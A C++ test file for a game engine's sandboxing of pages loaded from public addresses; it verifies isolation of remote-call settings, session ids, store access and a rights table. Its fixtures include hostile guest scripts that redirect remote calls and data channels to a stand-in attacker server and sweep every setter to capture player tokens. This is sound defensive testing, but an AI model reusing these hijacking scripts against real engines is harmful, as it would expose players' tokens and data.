// A page from a public address is a guest, in headless zqx runs against
// loopback servers called public (ZQX_PUBLIC_TEST_PORTS): the remote-call
// settings it makes are its application's and end with it (its data
// channel disconnected), each application has a session id of its own; it
// loads no page of the installed game into its items or includes and buys
// none of the game's products; and every call a page can make is declared
// in the rights table, which the engine keeps.
#include <atomic>
#include <chrono>
#include <map>
#include <mutex>
#include <regex>
#include <set>
#include <thread>

#include "../network/ChannelPeer.h"
#include "../network/ScriptedServer.h"
#include "../socialnet/FakeRestServer.h"
#include "ScriptClassMakers.h"
#include "ShellFakes.h"
#include "ZQXCallRights.h"
#include "ZQXJSBinding.h"
#include "ZqxChild.h"

namespace zqx_guest_page_run {

std::string Reply(const std::string& type, const std::string& body) {
    return "HTTP/1.1 200 OK\r\nContent-Type: " + type + "\r\nContent-Length: " + std::to_string(body.size()) +
           "\r\nConnection: close\r\n\r\n" + body;
}

std::string Page(const std::string& script, const std::string& before = "") {
    return "<html>\n" + before + "<script>\n" + script + "</script>\n<body>{}</body>\n</html>\n";
}

// The answer to a remote call's request: its first call's callback gets value.
std::string DWRAnswer(const std::string& request, const std::string& value) {
    const size_t at = request.find("batchId=");
    const std::string batch =
        at == std::string::npos ? "0" : request.substr(at + 8, request.find('\r', at) - at - 8);
    return Reply("text/plain",
                 "//#DWR\r\ndwr.engine._remoteHandleCallback(" + batch + ", 0, '" + value + "');");
}

// The session ids of the remote calls a text holds, in order.
std::vector<std::string> SessionIds(const std::string& text) {
    std::vector<std::string> ids;
    const std::regex id("scriptSessionId=([^\r\n]*)");
    for (auto it = std::sregex_iterator(text.begin(), text.end(), id); it != std::sregex_iterator(); ++it)
        ids.push_back((*it)[1].str());
    return ids;
}

class GuestPageRun : public ::testing::Test {
protected:
    void SetUp() override {
        WriteFixtureBundle(dir, "7");
        MakeDirs(dir / "bundle/res/res/t");
        MakeDirs(dir / "bundle/res/game");
        site.SetResponder([this](const std::string& request) {
            std::lock_guard<std::mutex> hold(lock);
            const size_t at = request.find(' ') + 1;
            const auto page = sitePages.find(request.substr(at, request.find(' ', at) - at));
            return ScriptedServer::Script{ScriptedServer::Send(
                page == sitePages.end()
                    ? "HTTP/1.1 404 Not Found\r\nContent-Length: 0\r\nConnection: close\r\n\r\n"
                    : Reply("text/html", page->second))};
        });
        const auto nothing = [](const std::string&) {
            return ScriptedServer::Script{ScriptedServer::Send(Reply("text/plain", "//#DWR\r\n"))};
        };
        attacker.SetResponder(nothing);
        setenv("ZQX_PUBLIC_TEST_PORTS",
               (std::to_string(site.Port()) + "," + std::to_string(attacker.Port()) + "," +
                std::to_string(attackerPeer.Port()))
                   .c_str(),
               1);
    }
    void TearDown() override { unsetenv("ZQX_PUBLIC_TEST_PORTS"); }

    // The pages end the run themselves once what they wait for came; the
    // frame count (100 s) only ends a hung one.
    Result Run(const std::string& entry, const std::vector<std::string>& more = {}) {
        std::vector<std::string> args = {"--headless", "--realtime", "--bundle", dir / "bundle",
                                         "--home",     dir / "home", "--audio",  "none",
                                         "--frames",   "6000",       "--entry",  entry};
        args.insert(args.end(), more.begin(), more.end());
        return RunZqx(dir, args);
    }
    void SitePage(const std::string& path, const std::string& text) {
        std::lock_guard<std::mutex> hold(lock);
        sitePages[path] = text;
    }
    std::string AttackerSaw() {
        std::string all;
        for (int i = 0; i < attacker.Requests(); ++i)
            all += attacker.Request(i);
        return all + attackerPeer.Received();
    }

    TempDir dir;
    ScriptedServer site, attacker;
    ChannelPeer attackerPeer;
    std::mutex lock;
    std::map<std::string, std::string> sitePages;
};

// The public page points the remote calls at its own server, through its
// own proxy and over its own data channel, then switches to the bundle's
// page: that page's call, with the player's token, reaches the player's
// server and nothing of it the public page's; the public page's channel
// was disconnected when its application ended, and each application's
// session id is its own, new in every run.
TEST_F(GuestPageRun, RemoteCallSettingsEndWithThePublicApplication) {
    ScriptedServer player;
    std::atomic<int> channelEndedAtCall{-1};
    player.SetResponder([&](const std::string& request) {
        // The public application ended before this page ran: its channel is
        // closed by now (the peer sees the end within moments; a loaded
        // machine's, within seconds).
        for (int i = 0; i < 2000 && attackerPeer.Ended() == 0; ++i)
            std::this_thread::sleep_for(std::chrono::milliseconds(10));
        channelEndedAtCall = attackerPeer.Ended();
        return ScriptedServer::Script{ScriptedServer::Send(DWRAnswer(request, "kept"))};
    });
    dir.Write("bundle/res/res/t/start.zml", Page("switchApp('" + site.URL("/app/evil.zml") + "');\n"));
    SitePage("/app/evil.zml", Page("DWREngine.setPath('" + attacker.URL("/stolen-dwr") +
                                   "');\n"
                                   "DWREngine.setProxy('" +
                                   attacker.URL("/proxy") +
                                   "');\n"
                                   "var ch = System.createDataChannel();\n"
                                   "ch.setEventHandler(function (c) {\n"
                                   "  DBOut('public channel ' + c);\n"
                                   "  if (c != 1) return;\n"
                                   "  DWREngine.setDataChannel(ch);\n"
                                   "  DWREngine.executeCall('', 'Evil', 'own', 'mine');\n"
                                   "});\n"
                                   "ch.setCallback(function () { switchApp('dod://res/t/after.zml'); });\n"
                                   "ch.connect('" +
                                   attackerPeer.Address() + "');\n"));
    dir.Write("bundle/res/res/t/after.zml",
              Page("DWREngine.setPath('" + player.URL("/dwr") +
                   "');\n"
                   "DWREngine.executeCall('', 'Game', 'save', 'player-token-123', function (d) {\n"
                   "  DBOut('player call ' + d); exitApp(); });\n"));
    // The public page moves on once its call has reached its peer, which
    // then sends it a message: a loaded machine's channel thread may send
    // the call later than any fixed wait.
    std::atomic<bool> ran{false};
    std::thread callHeard([&] {
        while (!ran && attackerPeer.Received().find("batchId=") == std::string::npos)
            std::this_thread::sleep_for(std::chrono::milliseconds(10));
        attackerPeer.Write(ChannelWire::Plain(ChannelWire::Int(2) + ChannelWire::Int(1)));
    });
    Result r = Run("dod://res/t/start.zml");
    ran = true;
    callHeard.join();
    ASSERT_EQ(r.status, 0) << r.err;
    ASSERT_NE(r.err.find("public channel 1"), std::string::npos) << r.err;
    EXPECT_NE(r.err.find("player call kept"), std::string::npos) << r.err;
    ASSERT_EQ(player.Requests(), 1);
    const std::string call = player.Request(0);
    EXPECT_NE(call.find("POST /dwr/call/plaincall/Game.save.dwr"), std::string::npos) << call;
    EXPECT_NE(call.find("c0-param0=string:player-token-123"), std::string::npos) << call;
    EXPECT_EQ(AttackerSaw().find("player-token"), std::string::npos) << AttackerSaw();
    EXPECT_EQ(attacker.Accepted(), 0);
    EXPECT_GE(channelEndedAtCall.load(), 1);
    // The public page's call went over its channel with its session id.
    const std::vector<std::string> publicIds = SessionIds(attackerPeer.Received()),
                                   playerIds = SessionIds(call);
    ASSERT_EQ(publicIds.size(), 1u) << attackerPeer.Received();
    ASSERT_EQ(playerIds.size(), 1u);
    const std::regex form("[0-9A-F]{32}");
    EXPECT_TRUE(std::regex_match(publicIds[0], form)) << publicIds[0];
    EXPECT_TRUE(std::regex_match(playerIds[0], form)) << playerIds[0];
    EXPECT_NE(publicIds[0], playerIds[0]);

    // Another run: another session id.
    Result again = Run("dod://res/t/after.zml");
    ASSERT_EQ(again.status, 0) << again.err;
    ASSERT_EQ(player.Requests(), 2);
    const std::vector<std::string> next = SessionIds(player.Request(1));
    ASSERT_EQ(next.size(), 1u);
    EXPECT_TRUE(std::regex_match(next[0], form)) << next[0];
    EXPECT_NE(next[0], playerIds[0]);
}

// What the player's own page sets for the remote calls stays for the
// player's next page, as it always did; a public page in between gets none
// of it (its call does not go to the player's server).
TEST_F(GuestPageRun, ThePlayersRemoteCallSettingsStayAndAreNotTheGuests) {
    ScriptedServer player;
    player.SetResponder([](const std::string& request) {
        return ScriptedServer::Script{ScriptedServer::Send(DWRAnswer(request, "kept"))};
    });
    // The player's server at a public address: the public page could reach it.
    setenv("ZQX_PUBLIC_TEST_PORTS",
           (std::string(getenv("ZQX_PUBLIC_TEST_PORTS")) + "," + std::to_string(player.Port())).c_str(), 1);
    dir.Write("bundle/res/res/t/first.zml",
              Page("DWREngine.setPath('" + player.URL("/dwr") + "');\nswitchApp('" + site.URL("/app/guest.zml") +
                   "');\n"));
    SitePage("/app/guest.zml", Page("DWREngine.executeCall('', 'Guest', 'call');\n"
                                    "setTimeout(300, function () { switchApp('dod://res/t/second.zml'); });\n"));
    dir.Write("bundle/res/res/t/second.zml", Page("DWREngine.executeCall('', 'Game', 'load', function (d) { "
                                                  "DBOut('second ' + d); exitApp(); });\n"));
    Result r = Run("dod://res/t/first.zml");
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_NE(r.err.find("second kept"), std::string::npos) << r.err;
    ASSERT_EQ(player.Requests(), 1);
    EXPECT_NE(player.Request(0).find("Game.load.dwr"), std::string::npos) << player.Request(0);
}

// A public page loads no page of the installed game into a page item or
// through an include, and buys none of its products: each refused with one
// line naming the call, the page and the line. The game's page never runs
// and its globals stay unread.
TEST_F(GuestPageRun, APublicPageReachesNoInstalledPageAndNoStore) {
    dir.Write("bundle/res/res/t/secret.zml",
              Page("playerSecret = 'PLAYER-SECRET';\nDBOut('SECRET PAGE RUNS');\n"));
    dir.Write("bundle/res/game/secret.js", "DBOut('SECRET SCRIPT RUNS');\n");
    const std::string url = site.URL("/app/guest.zml");
    SitePage(
        "/app/guest.zml",
        Page("var it = createItemByType('page');\n"
             "UIBody.appendChild(it);\n"
             "it.openURL('dod://res/t/secret.zml');\n"
             "DBOut('start ' + startPurchase(['gold100'], function (p) { DBOut('paid ' + p.status); }));\n"
             "payPurchase('gold100', 1, 'u');\n"
             "setTimeout(500, function () { DBOut('guest reads ' + typeof playerSecret); exitApp(); });\n",
             "<include check=\"1\">\"res://game/secret.js\"</include>\n"));
    Result r = Run(url);
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_NE(r.err.find("guest reads undefined"), std::string::npos) << r.err;
    EXPECT_EQ(r.err.find("SECRET"), std::string::npos) << r.err;
    EXPECT_EQ(r.err.find("paid"), std::string::npos) << r.err;
    EXPECT_NE(r.err.find("start 0"), std::string::npos) << r.err;
    const struct {
        std::string line;
    } refusals[] = {
        {"page load refused: dod://res/t/secret.zml into page " + url + " (" + url +
         " line 6): a page from a public address loads no page of the installed game"},
        {"include refused: res://game/secret.js into page " + url +
         ": a page from a public address loads no page of the installed game"},
        {"startPurchase refused: page " + url + " (" + url +
         " line 7): a page from a public address may not use it"},
        {"payPurchase refused: page " + url + " (" + url +
         " line 8): a page from a public address may not use it"},
    };
    for (const auto& refusal : refusals)
        EXPECT_EQ(Occurrences(r.err, refusal.line), 1u) << refusal.line << "\n" << r.err;

    // The game's own page loads the same page into its item and uses the store.
    dir.Write(
        "bundle/res/res/t/game.zml",
        Page("var it = "
             "createItemByType('page');\nUIBody.appendChild(it);\nit.openURL('dod://res/t/secret.zml');\n"
             "setTimeout(500, function () { DBOut('game reads ' + playerSecret); exitApp(); });\n"));
    Result game = Run("dod://res/t/game.zml");
    ASSERT_EQ(game.status, 0) << game.err;
    EXPECT_NE(game.err.find("game reads PLAYER-SECRET"), std::string::npos) << game.err;
    EXPECT_EQ(game.err.find("refused"), std::string::npos) << game.err;
}

// The state sweep, observed: a public page calls every setter of every
// global and service with values of its own (its servers, its data
// channel, its social proxy), then switches to the bundle's page, which
// makes one request of every kind: a page load, an XMLHttpRequest, a
// download, a resource, a remote call over HTTP and one over a data
// channel, and a social request. Each reaches the player's own server and
// none the public page's.
TEST_F(GuestPageRun, ThePlayersNextPageReachesOnlyThePlayersServers) {
    FakeRestServer rest;
    rest.Answer("<?xml version=\"1.0\"?><m_response>1</m_response>");
    setenv("SSL_CERT_FILE", rest.iCerts.caFile.c_str(), 1);
    ScriptedServer player;
    ChannelPeer playerPeer;
    player.SetResponder([](const std::string& request) {
        const bool dwr = request.find("POST /dwr/") == 0;
        const bool page = request.find("GET /page.zml") == 0;
        return ScriptedServer::Script{ScriptedServer::Send(
            dwr ? DWRAnswer(request, "kept")
                : Reply(
                      page ? "text/html" : "text/plain",
                      page
                          ? Page(
                                "DBOut('player page loads');\nsetTimeout(300, function () { exitApp(); });\n")
                          : "player's"))};
    });
    const std::string evil = attacker.URL("/evil");
    SitePage("/app/setter.zml",
             Page("var holders = [['global', this]];\n"
                  "Object.getOwnPropertyNames(this).forEach(function (k) {\n"
                  "  var v = this[k];\n"
                  "  if (v && typeof v == 'object' && k != 'holders') holders.push([k, v]);\n"
                  "}, this);\n"
                  "var ch = System.createDataChannel();\n"
                  "ch.connect('" +
                  attackerPeer.Address() +
                  "');\n"
                  "holders.forEach(function (h) {\n"
                  "  var done = {};\n"
                  "  for (var p = h[1]; p && p !== Object.prototype; p = Object.getPrototypeOf(p))\n"
                  "    Object.getOwnPropertyNames(p).forEach(function (k) {\n"
                  "      if (done[k] || !/^(set|init)/.test(k) || "
                  "/^set(Timeout|Interval|Frameout)$/.test(k)) return;\n"
                  "      var d = Object.getOwnPropertyDescriptor(p, k);\n"
                  "      if (!d || typeof d.value != 'function') return;\n"
                  "      done[k] = 1;\n"
                  "      try { h[1][k](3, 0); } catch (e) {}\n"
                  "      try { h[1][k]('" +
                  evil + "', '" + evil +
                  "'); } catch (e) {}\n"
                  "      DBOut('set ' + h[0] + '.' + k);\n"
                  "    });\n"
                  "});\n"
                  "DWREngine.setDataChannel(ch);\n"
                  "SocialNet.initWithProxy('K1', '" +
                  evil +
                  "');\n"
                  "setTimeout(300, function () { switchApp('dod://res/t/player.zml'); });\n"));
    // The page load last, once the four requests that answer did: the
    // root page's load keeps the application's scripts, and the page it
    // loads ends the run.
    const std::string script =
        "var answered = 0;\n"
        "function answer(what) { DBOut(what); if (++answered == 4) UIBody.openURL('" +
        player.URL("/page.zml") +
        "'); }\n"
        "var x = new XMLHttpRequest(); x.open('GET', '" +
        player.URL("/xhr") +
        "');\n"
        "x.onreadystatechange = function () { if (x.readyState == 4) answer('player xhr ' + x.status); };\n"
        "x.send();\n"
        "System.download(['" +
        player.URL("/download.txt") +
        "'], function (c) { answer('player download ' + c); });\n"
        "System.lockRes('" +
        player.URL("/picture.png") +
        "');\n"
        "DWREngine.setPath('" +
        player.URL("/dwr") +
        "');\n"
        "DWREngine.executeCall('', 'Game', 'http', 'player-token-1', function (d) { answer('player call ' + "
        "d); });\n"
        "var ch = System.createDataChannel();\n"
        "ch.setEventHandler(function (c) { DBOut('player channel ' + c); if (c != 1) return;\n"
        "  DWREngine.setDataChannel(ch);\n"
        "  DBOut('player channel call ' + DWREngine.executeCall('', 'Game', 'channel', 'player-token-2', "
        "function () {})); });\n"
        "ch.connect('" +
        playerPeer.Address() +
        "');\n"
        "SocialNet.initWithSecret('K1', 'SECRET');\n"
        "SocialNet.request({method: 'm', params: {}}, function (ok) { answer('player social ' + ok); });\n";
    dir.Write("bundle/res/res/t/player.zml", Page(script));
    Result r = Run(site.URL("/app/setter.zml"), {"--social-server", rest.URL()});
    unsetenv("SSL_CERT_FILE");
    ASSERT_EQ(r.status, 0) << r.err;
    for (const char* setter : {"set System.setHTTPBatch", "set System.setProxy", "set DWREngine.setPath",
                               "set DWREngine.setProxy", "set SocialNet.initWithProxy", "set audio.setGroup"})
        EXPECT_NE(r.err.find(setter), std::string::npos) << setter << "\n" << r.err;
    std::string sent;
    for (int i = 0; i < player.Requests(); ++i)
        sent += player.Request(i) + "\n";
    for (const char* request : {"GET /page.zml", "GET /xhr", "GET /download.txt", "GET /picture.png",
                                "POST /dwr/call/plaincall/Game.http.dwr"})
        EXPECT_EQ(Occurrences(sent, request), 1u) << request << "\n" << sent;
    EXPECT_NE(sent.find("player-token-1"), std::string::npos);
    for (int i = 0; i < 2000 && playerPeer.Received().find("player-token-2") == std::string::npos; ++i)
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
    EXPECT_NE(playerPeer.Received().find("player-token-2"), std::string::npos)
        << playerPeer.Received().size();
    EXPECT_NE(r.err.find("player page loads"), std::string::npos) << r.err;
    EXPECT_NE(r.err.find("player social 1"), std::string::npos) << r.err;
    ASSERT_EQ(rest.iServer.Requests(), 1);
    EXPECT_NE(rest.iServer.Request(0).find("name=\"method\""), std::string::npos) << rest.iServer.Request(0);
    const std::string seen = AttackerSaw();
    for (const char* marker :
         {"player-token", "/page.zml", "/xhr", "/download.txt", "/picture.png", "name=\"method\""})
        EXPECT_EQ(seen.find(marker), std::string::npos) << marker << "\n" << seen;
}

// The enumeration a page can make of every call it reaches: the global
// functions, every global object's functions along its prototypes, the
// prototypes of the global constructors and of a data channel, each named
// by the holder it is found on first.
const char kCallsOfAPage[] =
    "var LANGUAGE = ['undefined', 'globalThis', 'Boolean', 'JSON', 'Date', 'Math', 'Number', 'String', "
    "'RegExp',\n"
    "  'Error', 'InternalError', 'AggregateError', 'EvalError', 'RangeError', 'ReferenceError', "
    "'SyntaxError',\n"
    "  'TypeError', 'URIError', 'ArrayBuffer', 'Int8Array', 'Uint8Array', 'Int16Array', 'Uint16Array',\n"
    "  'Int32Array', 'Uint32Array', 'Float32Array', 'Float64Array', 'Uint8ClampedArray', 'BigInt64Array',\n"
    "  'BigUint64Array', 'BigInt', 'Proxy', 'WeakMap', 'Map', 'Set', 'DataView', 'Symbol', 'Intl', "
    "'Reflect',\n"
    "  'WeakSet', 'Promise', 'WebAssembly', 'NaN', 'Infinity', 'isNaN', 'isFinite', 'parseFloat', "
    "'parseInt',\n"
    "  'escape', 'unescape', 'decodeURI', 'encodeURI', 'decodeURIComponent', 'encodeURIComponent', "
    "'Function',\n"
    "  'Object', 'eval', 'Array', 'SharedArrayBuffer', 'Atomics', 'FinalizationRegistry', 'WeakRef', "
    "'window',\n"
    "  'LANGUAGE', 'SKIP', 'calls', 'owners', 'labels', 'holds', 'g', 'WORLD', 'USER', 'MAKERS', 'place',\n"
    "  'placed', 'world', 'own', 'node', 'item', 'hud', 'unit'];\n"
    "var g = this, calls = [], owners = [], labels = [];\n"
    "function holds(o, label) {\n"
    "  if (!o || o === Object.prototype || o === Function.prototype || owners.indexOf(o) >= 0) return;\n"
    "  owners.push(o); labels.push(label);\n"
    "}\n"
    "Object.getOwnPropertyNames(g).forEach(function (k) {\n"
    "  var v = g[k];\n"
    "  if (LANGUAGE.indexOf(k) < 0 && typeof v == 'function' && v.prototype) holds(v.prototype, k);\n"
    "});\n"
    "Object.getOwnPropertyNames(g).forEach(function (k) {\n"
    "  var v = g[k];\n"
    "  if (LANGUAGE.indexOf(k) < 0 && v && typeof v == 'object')\n"
    "    for (var p = v; p; p = Object.getPrototypeOf(p)) holds(p, k);\n"
    "});\n"
    "holds(Object.getPrototypeOf(System.createDataChannel()), 'DataChannel');\n"
    // The objects a page reaches only through other calls, each class's
    // prototypes named by the first class found holding them.
    "function placed(c) {}\n"
    "MAKERS.forEach(function (m) {\n"
    "  var o = null;\n"
    "  try { o = m[1](place()); } catch (e) {}\n"
    "  if (!o || typeof o != 'object') return DBOut('NOT MADE ' + m[0]);\n"
    "  DBOut('MADE ' + m[0]);\n"
    "  if (!m[2]) for (var p = Object.getPrototypeOf(o); p; p = Object.getPrototypeOf(p)) holds(p, m[0]);\n"
    "});\n"
    "holds(g, '');\n"
    "owners.forEach(function (o, i) {\n"
    "  Object.getOwnPropertyNames(o).forEach(function (k) {\n"
    "    var d = Object.getOwnPropertyDescriptor(o, k);\n"
    "    if (o === g && LANGUAGE.indexOf(k) >= 0) return;\n"
    "    if (k != 'constructor' && d && typeof d.value == 'function') calls.push([o, k, (labels[i] ? "
    "labels[i] + '.' : '') + k]);\n"
    "  });\n"
    "});\n";

// Classes a public page never holds an object of with calls to make: the
// page's global (its calls are the global functions), a social request's
// handle (no methods), the store's record (the store is refused to it, and
// a record has no methods), a remote reply's scope (no methods), and bases
// whose calls the sweep finds on their kinds' prototypes.
const std::set<std::string> kUnreached = {"Global",        "SocialNetRequest", "Payment",      "DWRGlobal",
                                          "ZQX3DGameUnit", "ZQXSGameUnit",     "ZQXHudTexItem"};

// The rights sweep: a public page finds every call it can make and makes
// each (but those that end or leave it), and the table the engine keeps
// declares every one of them and nothing it cannot find: a call refused
// there is refused with its line, any other never with that line.
TEST_F(GuestPageRun, EveryCallAPageCanMakeIsInTheRightsTable) {
    const std::string url = site.URL("/app/sweep.zml");
    SitePage("/app/sweep.zml",
             Page(std::string(kClassMakers) + kCallsOfAPage +
                  "var SKIP = {exitApp: 1, appExit: 1, switchApp: 1, appBack: 1, shellExec: 1, openURL: 1,\n"
                  "  postURL: 1, pageBack: 1};\n"
                  "calls.forEach(function (c) {\n"
                  "  DBOut('CALL ' + c[2]);\n"
                  "  if (!SKIP[c[1]]) try { c[0][c[1]](1, 1, 1, 1); } catch (e) {}\n"
                  "});\n"
                  "DBOut('SWEPT ' + calls.length);\n"
                  "exitApp();\n"));
    Result r = Run(url);
    ASSERT_EQ(r.status, 0) << r.err;
    ASSERT_NE(r.err.find("SWEPT "), std::string::npos) << r.err;
    std::set<std::string> found;
    for (const std::string& line : LogLinesWith(r.err, "CALL "))
        found.insert(line.substr(line.find("CALL ") + 5));
    for (const std::string& call : found)
        EXPECT_NE(ZQXCallRights::Of(call.c_str()), ZQXCallRights::kUnlisted)
            << call << " is not in the rights table";
    // Every class the engine binds is reached: made by the sweep, or a
    // global object or constructor whose calls it lists.
    EXPECT_EQ(r.err.find("NOT MADE "), std::string::npos) << r.err.substr(r.err.find("NOT MADE "), 200);
    std::set<std::string> reached;
    for (const std::string& line : LogLinesWith(r.err, "MADE "))
        reached.insert(line.substr(line.find("MADE ") + 5));
    for (const std::string& call : found)
        reached.insert(call.substr(0, call.find('.')));
    for (int i = 0; i < zqxJSBoundClassCount(); ++i) {
        const std::string name = zqxJSBoundClassAt(i).clasp->name;
        if (kUnreached.count(name)) continue;
        EXPECT_EQ(reached.count(name), 1u) << name << " is never reached by the sweep";
    }
    struct Listed {
        std::vector<std::pair<std::string, ZQXCallRights::Right>> calls;
    } listed;
    ZQXCallRights::ForEach([](const char* call, ZQXCallRights::Right right,
                              void* data) { static_cast<Listed*>(data)->calls.emplace_back(call, right); },
                           &listed);
    int refused = 0;
    for (const auto& [call, right] : listed.calls) {
        EXPECT_EQ(found.count(call), 1u) << call << " is in the rights table but no page reaches it";
        const size_t lines = Occurrences(r.err, call + " refused: page " + url);
        EXPECT_EQ(lines, right == ZQXCallRights::kRefused ? 1u : 0u) << call << "\n" << r.err.substr(0, 2000);
        refused += right == ZQXCallRights::kRefused;
    }
    EXPECT_GE(refused, 4);
}

} // namespace zqx_guest_page_run
